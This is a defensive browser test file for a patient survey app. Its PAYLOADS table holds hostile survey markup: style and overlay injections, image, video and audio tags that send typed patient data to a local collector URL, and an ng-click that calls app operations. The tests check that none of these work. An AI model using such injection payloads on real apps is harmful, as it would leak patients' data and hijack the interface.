// A survey definition written as an attacker would: its markup tries to take the page over, send
// what the patient types elsewhere, and run the app's own operations. None of it may work.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { checkSurvey } from '../../src/survey/check/checkSurvey';
import { newTabletContext } from './support/browser';
import type { RunningService } from './support/service';
import { useServiceAndBrowser } from './support/suite';

let browser: Browser;
let service: RunningService;
useServiceAndBrowser((s, b) => {
  service = s;
  browser = b;
});

// Anything that reaches this server left the app.
const collected: string[] = [];
let collector: Server;
/**
 * Known only once the collector listens, which is after the payload table is built. That is why
 * the table holds a placeholder and hostileSurvey() fills in the address when called.
 */
let outside = '';
beforeAll(async () => {
  // The request is noted before the reply, so it counts even if the page can't use what comes
  // back. The open CORS header keeps the reply readable from the app's origin.
  collector = createServer((req, res) => {
    collected.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'image/png', 'Access-Control-Allow-Origin': '*' }).end();
  });
  // Port 0 lets the system choose a free port, so the address can be read only after the listen
  // callback.
  await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
  outside = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((resolve) => collector.close(() => resolve())));

/** One payload per part; `{out}` stands for the collector's address. */
const PAYLOADS: Array<[string, string]> = [
  ['style element', '<style>.app-header{display:none!important} .survey-footer{display:none!important} body{background:url({out}/style-bg)}</style>Style'],
  ['inline fixed overlay', '<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.5)">Overlay</div>'],
  ['outside url()', '<p style="background:url({out}/inline-bg)">Background</p>'],
  ['outside picture with typed data', '<img src="{out}/img?tag={{data.Tag}}&reg={{regInfo.NetworkCode}}">'],
  ['outside ng-src', '<img ng-src="{out}/ngsrc/{{data.Tag}}.png">'],
  ['outside video poster', '<video poster="{out}/poster?{{data.Tag}}"></video>'],
  ['outside audio', '<audio autoplay src="{out}/audio?{{data.Tag}}"></audio>'],
  ['outside link', '<a class="away" href="{out}/away" target="_blank">Read more</a>'],
  ['app operations', `<button class="ops" ng-click="setZoom(6); toggleYellow(); setMyStatus('PATIENT_END')">Bigger</button>`],
  ['registration', '<span class="reg">[{{regInfo}}]</span>'],
];

/**
 * Part names follow the table index, p0 for the first payload, and the checker test relies on this
 * to match findings to payloads. The text field comes first because several payloads bind to its
 * `Tag` value.
 */
function hostileSurvey() {
  const parts = PAYLOADS.map(([, markup], i) => ({ Name: `p${i}`, Type: 'lbl', Text: markup.replaceAll('{out}', outside) }));
  return {
    Name: 'Hostile',
    ID: 9301,
    Steps: [
      { Name: 'One', Parts: [{ Name: 'tag', Type: 'FT', VarName: 'Tag', Text: 'Your tag' }, ...parts] },
      { Name: 'End', LastStep: true, Parts: [{ Name: 'bye', Type: 'lbl', Text: 'Thank you' }] },
    ],
    Defaults: [],
    FieldsToSave: [{ DBField: 'Tag', VarName: 'Tag' }],
  };
}

/**
 * Registers the page's device with the demo service, then places the survey in the app state
 * directly instead of picking it from a list. Registration and the selected survey are set before
 * going to the survey route, which needs them there.
 */
async function openHostileSurvey(page: Page): Promise<void> {
  await page.goto(service.url + '/');
  // The optional chaining covers the time before the app has put its object on window.
  await page.waitForFunction(() => (window as any).__plixPromsQAV?.app.router.current.peek()?.route.path === '/register');
  await page.evaluate(async (survey) => {
    const { app } = (window as any).__plixPromsQAV;
    const res = await fetch('/API/QAV/RegisterV3', {
      method: 'POST',
      headers: { 'Content-Type': 'application/json' },
      body: JSON.stringify({ RegCode: 'DEMO-PROMLIST', UUID: app.platform.device().uuid }),
    });
    const { Config } = await res.json();
    await app.store.set('Registration', Config);
    app.state.set('regInfo', Config);
    app.router.go('/home');
    app.state.set('myStatus', 'SELECT');
    app.state.set('selectedSurvey', survey);
    app.router.go('/survey');
  }, hostileSurvey());
  await page.locator('.survey-screen .stepForm').waitFor();
}

/**
 * Snapshot of the values the 'app operations' payload aims at, plus whether a survey is running.
 * Comparing two snapshots shows whether a tap changed any of them.
 */
const appState = (page: Page) =>
  page.evaluate(() => {
    const { state } = (window as any).__plixPromsQAV.app;
    return { zoom: state.peek('zoom'), isYellow: state.peek('isYellow'), myStatus: state.peek('myStatus'), inSurvey: state.peek('inSurvey') };
  });

/** Whether a tap at the element's centre lands on the element itself. */
const reachable = (page: Page, selector: string) =>
  page
    .locator(selector)
    .first()
    .evaluate((el) => {
      const r = el.getBoundingClientRect();
      // Returns the topmost element at that point, so a covering overlay would be found instead. A
      // hit on a child, such as a button's label, still counts, and a centre outside the viewport
      // gives null.
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
      return r.width > 0 && r.height > 0 && getComputedStyle(el).display !== 'none' && hit !== null && el.contains(hit);
    });

it('the checker reports every payload of the table with its place', () => {
  const findings = checkSurvey(hostileSurvey());
  // Findings are matched by part and step name, so each must point at the right place. Comparing
  // payload names makes a failure show which one went unreported.
  const reported = PAYLOADS.filter((_, i) => findings.some((f) => f.part?.name === `p${i}` && f.step?.name === 'One'));
  expect(reported.map(([name]) => name)).toEqual(PAYLOADS.map(([name]) => name));
});

it.each([
  ['landscape', { width: 1024, height: 768 }],
  ['portrait', { width: 768, height: 1024 }],
])('%s: nothing leaves the app, the frame stays usable, the app state and the page stay put', async (_, viewport) => {
  // Both viewport runs share this array; without the reset, requests from the first would fail the
  // second.
  collected.length = 0;
  const context = await newTabletContext(browser);
  const page = await context.newPage();
  await page.setViewportSize(viewport);
  await openHostileSurvey(page);
  const appUrl = page.url();
  // Taken after the survey is open, since opening it changes the status itself.
  const before = await appState(page);

  // Gives the `{{data.Tag}}` bindings a value, so an address built from typed text would now be
  // requested.
  await page.locator('#txttag').fill('A7-secret');
  await page.locator('.ops').tap();
  await page.locator('.away').tap();
  // A request that must not happen can't be waited for, so any request or navigation gets half a
  // second to show up.
  await page.waitForTimeout(500);

  // The registration is set in the state by now, yet the binding must draw as nothing between its
  // brackets.
  expect(await page.locator('.reg').textContent()).toBe('[]');
  expect(await appState(page)).toEqual(before);
  expect(page.url()).toBe(appUrl);
  expect(await reachable(page, '.app-header')).toBe(true);
  for (const name of ['Quit', 'Next']) expect(await reachable(page, `.survey-footer button:has-text("${name}")`), name).toBe(true);

  // Goes beyond the reachability check: the tap must really bring up the app's own question. The
  // collector is read last, so requests made up to this point count too.
  await page.locator('.survey-footer button', { hasText: 'Quit' }).tap();
  await page.getByText('Are you sure you want to quit this prom?').waitFor();
  expect(collected).toEqual([]);
  await context.close();
});
